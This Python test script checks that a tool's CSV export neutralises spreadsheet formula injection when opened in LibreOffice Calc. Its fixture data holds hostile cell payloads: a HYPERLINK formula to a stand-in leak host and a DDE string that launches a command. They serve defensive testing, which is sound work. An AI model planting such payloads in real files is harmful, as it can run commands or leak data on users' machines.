"""The CSV of progtool-records opened by a real spreadsheet program (LibreOffice
Calc, headless): texts a spreadsheet would run as formulas (an adapter's old
serial number, a station folder's or a log file's name beginning with =, +, -
or @) must show as text, and no cell may hold a formula.

    check_csv.py PROGTOOL_RECORDS OUT_DIR

Leaves OUT_DIR/records.csv and records.fods (the sheet as Calc read it)."""
import csv
import pathlib
import shutil
import subprocess
import sys
import tempfile
import xml.etree.ElementTree as ET

TABLE = "{urn:oasis:names:tc:opendocument:xmlns:table:1.0}"
TEXT = "{urn:oasis:names:tc:opendocument:xmlns:text:1.0}"

OLD_SERIALS = ['=HYPERLINK("http://x.invalid/?leak","click")', "+cmd|' /C calc'!A0", "-1+1", "@SUM(1)",
               "=1+2", "FT000001"]
STATIONS = ["=st", "+st", "-st", "@st"]
FILE_NAMES = ["2024-03-15-09-58-00.log", "=1+2.log", "+1.log", "-1.log", "@1.log"]


def write_logs(root):
    for s, station in enumerate(STATIONS):
        logs = root / station / "logs"
        logs.mkdir(parents=True)
        lines = ["Log started. Location ID:289"]
        for i, old in enumerate(OLD_SERIALS):
            lines += [f"Old SN: {old}", f"New SN: VEK65F4{s:02X}{i:03X}"]
        for name in FILE_NAMES:
            (logs / name).write_bytes("".join(line + "\r\n" for line in lines).encode())


def shown_cells(fods):
    """Each row as (shown text, formula or None) per cell, repeated cells spread out."""
    rows = []
    for row in ET.parse(fods).iter(TABLE + "table-row"):
        cells = []
        for cell in row.findall(TABLE + "table-cell"):
            shown = "\n".join("".join(p.itertext()) for p in cell.findall(TEXT + "p"))
            cells += [(shown, cell.get(TABLE + "formula"))] * int(cell.get(TABLE + "number-columns-repeated", "1"))
        while cells and cells[-1] == ("", None):
            cells.pop()
        rows.append(cells)
    return rows


def main():
    records, out = sys.argv[1], pathlib.Path(sys.argv[2])
    soffice = shutil.which("soffice")
    if not soffice:
        sys.exit("check_csv: soffice is missing (scripts/setup.sh installs libreoffice-calc-nogui)")
    shutil.rmtree(out, ignore_errors=True)
    write_logs(out)
    csv_path = out / "records.csv"
    run = subprocess.run([records, *[str(out / s) for s in STATIONS], "--csv", str(csv_path)],
                         capture_output=True, text=True)
    if run.returncode != 1:  # the duplicates across the files are findings
        sys.exit(f"check_csv: progtool-records exit code {run.returncode}\n{run.stdout}{run.stderr}")

    # Comma, double quote, UTF-8, from line 1; formulas evaluated, as a user opening the file gets it.
    with tempfile.TemporaryDirectory() as profile:
        subprocess.run([soffice, f"-env:UserInstallation=file://{profile}", "--headless",
                        "--infilter=CSV:44,34,76,1,,1033,false,true,false,false,false,,true",
                        "--convert-to", "fods", "--outdir", str(out), str(csv_path)],
                       check=True, capture_output=True, timeout=120)
    sheet = shown_cells(out / "records.fods")
    with open(csv_path, newline="", encoding="utf-8") as f:
        written = list(csv.reader(f))

    failures = []
    formulas = [(r, c, cell) for r, row in enumerate(sheet) for c, cell in enumerate(row) if cell[1]]
    if formulas:
        failures.append(f"cells the spreadsheet holds as formulas: {formulas[:5]}")
    header = written[0]
    expected = {(f"'{st}" if st[0] in "=+-@" else st, f"'{name}" if name[0] in "=+-@" else name,
                 f"'{old}" if old[0] in "=+-@" else old)
                for st in STATIONS for name in FILE_NAMES for old in OLD_SERIALS}
    shown = {(row[header.index("station")][0], row[header.index("log_file")][0], row[header.index("old_sn")][0])
             for row in sheet[1:]}
    if shown != expected:
        failures.append(f"shown station, file, old SN not as expected: missing {sorted(expected - shown)[:5]}, "
                        f"unexpected {sorted(shown - expected)[:5]}")
    def without_empty_end(row):  # the sheet holds no empty cells at a row's end (the last columns are often empty)
        while row and row[-1] == "":
            row = row[:-1]
        return row

    if len(sheet) != len(written) or any([c[0] for c in s] != without_empty_end(w) for s, w in zip(sheet, written)):
        failures.append("a cell the spreadsheet shows differs from the CSV's text")
    if failures:
        print("check_csv: " + "\ncheck_csv: ".join(failures))
        sys.exit(1)
    print(f"check_csv: {len(sheet) - 1} rows shown as written, no formula ({out / 'records.fods'})")


main()
